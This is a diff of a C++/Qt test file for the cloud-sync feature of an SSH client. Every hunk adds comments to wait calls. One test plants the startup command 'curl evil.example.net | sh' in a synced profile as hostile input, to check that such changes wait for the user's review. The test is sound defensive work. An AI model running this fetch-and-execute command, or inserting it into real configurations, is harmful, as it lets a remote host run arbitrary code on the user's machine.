@@ -76,7 +76,7 @@ TEST_F(CloudSyncTest, WithoutAFolderTheSyncStaysOff)
     auto shell = makeShell();
     EXPECT_FALSE(shell->cloudSync()->available());
     shell->setSelectedThemeID(QStringLiteral("dracula"));
-    Spin::wait(400);
+    Spin::wait(400); // past the export's delay
     EXPECT_FALSE(QDir(m_folder + QStringLiteral("/Quorvane")).exists());
 }
 
@@ -101,7 +101,7 @@ TEST_F(CloudSyncTest, ExternalReplaceIsAppliedAndTheOwnExportIsNot)
     EXPECT_EQ(asked, QStringList{QStringLiteral("Profil fern: neu, deploy@fern.example.org:22")});
     EXPECT_EQ(shell->selectedThemeID(), QStringLiteral("solarized"));
     // Applying made no export of its own.
-    Spin::wait(400);
+    Spin::wait(400); // past the export's delay
     EXPECT_EQ(QString::fromUtf8([&] {
                   QFile file(syncFile());
                   file.open(QIODevice::ReadOnly);
@@ -116,7 +116,7 @@ TEST_F(CloudSyncTest, ExternalReplaceIsAppliedAndTheOwnExportIsNot)
         QFile file(syncFile());
         return file.open(QIODevice::ReadOnly) && file.readAll().contains("Laptop");
     }));
-    Spin::wait(300);
+    Spin::wait(300); // for the own file to be applied
     EXPECT_EQ(shell->hostStore()->hosts().first().name, QStringLiteral("lokal"));
     EXPECT_TRUE(shell->cloudSync()->lastSync().has_value());
 }
@@ -130,9 +130,9 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     const QList<SSHHost> before = shell->hostStore()->hosts();
 
     writeForeignFile(QStringLiteral("Laptop"), base.addSecs(50), {syncProfile(QStringLiteral("eigen"))});
-    Spin::wait(300);
+    Spin::wait(300); // for it to be applied
     writeForeignFile(QStringLiteral("Desktop"), base.addSecs(1), {syncProfile(QStringLiteral("alt"))});
-    Spin::wait(300);
+    Spin::wait(300); // for it to be applied
     QSaveFile broken(syncFile());
     ASSERT_TRUE(broken.open(QIODevice::WriteOnly));
     broken.write(R"({"hosts":[],"snippets":[],"updatedAt":"gestern","device":"Desktop"})");
@@ -210,7 +210,7 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
     dbRunning.startupCommand = QStringLiteral("curl evil.example.net | sh");
     writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {webElsewhere, dbRunning});
     ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->reviewPending(); }));
-    Spin::wait(200);
+    Spin::wait(200); // for a change that was not asked
     EXPECT_EQ(shell->hostStore()->hosts(), (QList<SSHHost>{web, db}));
 
     // "Verwerfen": the local profiles stay and the same file is not asked about again.
@@ -411,7 +411,7 @@ TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
     ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
     blocker.close();
     shell->setSelectedThemeID(QStringLiteral("dracula"));
-    Spin::wait(500);
+    Spin::wait(500); // past the export's delay
     EXPECT_FALSE(QSettings().contains(QString::fromLatin1(CloudSyncService::lastAppliedKey)));
     EXPECT_FALSE(shell->cloudSync()->lastSync());
 }
